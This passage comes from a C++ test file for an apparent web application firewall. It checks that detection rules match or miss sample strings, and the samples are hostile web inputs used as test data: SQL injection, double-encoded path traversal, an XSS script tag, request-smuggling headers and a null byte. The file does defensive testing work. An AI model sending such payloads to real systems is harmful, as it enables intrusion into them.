// leaves the text open.
TEST(BuiltinRules, PatternsFindWhatTheyDescribe) {
  std::map<std::string, Rule> by_id;
  // The range-for keeps the returned vector alive until the loop ends. The assignment copies each
  // rule into the map, so the entries stay valid afterwards.
  for (Rule& r : BaselineRules()) by_id[r.id] = r;
  // Catches a rule added without a sample, or a sample left behind after its rule was removed.
  ASSERT_EQ(std::size(kExamples), by_id.size());
  for (const Example& e : kExamples) {
    SCOPED_TRACE(e.id);
    // Must come before the operator[] below, which would insert a default-constructed Rule for an
    // unknown id instead of reporting it.
    ASSERT_TRUE(by_id.count(e.id));
    const Rule& r = by_id[e.id];
    // Reached only for velnor.auth.bola_cross_tenant, as the table test requires. Its negative
    // text is therefore never searched.
    if (r.pattern == nullptr) continue;
    // Reading an empty optional is undefined behaviour, so a rule that has a pattern but no
    // positive sample ends the test here.
    ASSERT_TRUE(e.positive.has_value());
    // PartialMatch looks for the expression anywhere in the text, so only patterns with their own
    // ^ and $ must cover the whole of it: "propfind" satisfies the WebDAV pattern, but "PROPFINDX"
    // does not. The message after << prints the sample as written, before InspectionCandidate has
    // handled it.
    EXPECT_TRUE(RE2::PartialMatch(InspectionCandidate(*e.positive), *r.pattern)) << *e.positive;
    EXPECT_FALSE(RE2::PartialMatch(InspectionCandidate(e.negative), *r.pattern)) << e.negative;
  }
}

// The edge cases the table states for particular rows.
TEST(BuiltinRules, RowEdgeCases) {
  std::map<std::string, Rule> by_id;
  for (Rule& r : BaselineRules()) by_id[r.id] = r;
  // One text for one rule, together with the result the search must give.
  struct Case {
    const char* id;
    std::string text;
    // Expected result of the search, true or false. The pair "TRACE" and "trace" shows that the
    // method abuse pattern is case-sensitive, while "propfind" shows that the WebDAV one is not.
    bool match;
  };
  // The WebSocket key cases sit on either side of the one accepted length. The first key has 24
  // characters, so it is too long for the {0,23}$ branch, too short for {25,}, and has no
  // character outside the base64 set, which means no match. Dropping one "=" gives 23 and adding
  // one gives 25, and both match. Likewise version 13 slips past every branch, while 8 is caught
  // by [2-9]$.
  const Case cases[] = {
      {"velnor.sqli.union_select", "1 union/**/select 2", true},
      {"velnor.sqli.union_select", "1 UNION ALL SELECT 2", true},
      {"velnor.sqli.union_select", "unionselect", false},
      {"velnor.lfi.path_traversal", "../../", true},
      {"velnor.lfi.path_traversal", "../", false},
      {"velnor.protocol.method_abuse", "TRACE", true},
      {"velnor.protocol.method_abuse", "trace", false},
      {"velnor.protocol.webdav", "propfind", true},
      {"velnor.xss.script_tag", "<script>alert(1)</script>", true},
      {"velnor.xss.script_tag", "<script>\nalert(1)</script>", false},
      {"velnor.xss.script_tag", "<script>\xff</script>", true},
      {"velnor.smuggling.multiple_content_length", "Content-Length: 10,11", true},
      {"velnor.smuggling.transfer_encoding_obfuscation", "Te: gzip, chunked", true},
      {"velnor.smuggling.websocket_upgrade", "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ==", false},
      {"velnor.smuggling.websocket_upgrade", "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ=", true},
      {"velnor.smuggling.websocket_upgrade", "Sec-WebSocket-Key: dGhlIHNhbXBsZSBub25jZQ===", true},
      {"velnor.smuggling.websocket_upgrade", "Sec-WebSocket-Version: 13", false},
      {"velnor.smuggling.websocket_upgrade", "Sec-WebSocket-Version: 8", true},
      {"velnor.protocol.null_byte", S("%00"), true},
      {"velnor.lfi.path_traversal", "%252e%252e%252f%252e%252e%252f", true},
  };
  // In the script tag cases, a newline between the tags defeats the match because a dot in RE2
  // does not cover "\n" unless the s flag is set, and that pattern sets only i. The case with
  // "\xff" requires that a byte which is not valid UTF-8 does not prevent a match.
  for (const Case& c : cases) {
    // at() throws for an unknown id instead of adding an entry. The pattern is dereferenced below
    // without a null check, which holds because each id listed here has a fixed pattern text in
    // kRows. A case for velnor.auth.bola_cross_tenant would dereference null.
    const Rule& r = by_id.at(c.id);
    // The last two cases depend on the decoding step. S("%00") is three ordinary characters, and
    // the null byte pattern can match only once they have become a single zero byte. "%252e" needs
    // two rounds, first to "%2e" and then to ".", before the text reads "../../" and reaches the
    // two repeats the traversal pattern asks for. Decoding only once would make that case fail.
    EXPECT_EQ(RE2::PartialMatch(InspectionCandidate(c.text), *r.pattern), c.match) << c.id << ": " << c.text;
  }
}

}  // namespace
}  // namespace velnor::waf
